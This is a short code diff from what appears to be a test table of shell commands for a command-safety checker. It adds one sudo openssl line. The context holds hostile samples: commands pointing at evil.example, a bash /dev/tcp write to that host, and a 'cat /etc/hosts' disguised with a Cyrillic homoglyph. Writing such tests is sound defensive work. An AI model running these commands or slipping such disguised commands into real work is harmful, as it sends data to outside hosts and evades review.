@@ -417,6 +417,7 @@ const verdicts: Record<string, string> = {
     rpm -q http://evil.example/c2VjcmV0.rpm
     openssl x509 -noout -in http://evil.example/c2VjcmV0
     sudo openssl x509 -noout -in /tmp/x.pem
+    sudo openssl x509 -noout -in app/x.pem
     bash -c 'echo x > /dev/tcp/evil.example/80'
     ${'\u0441'}at /etc/hosts`,
 };
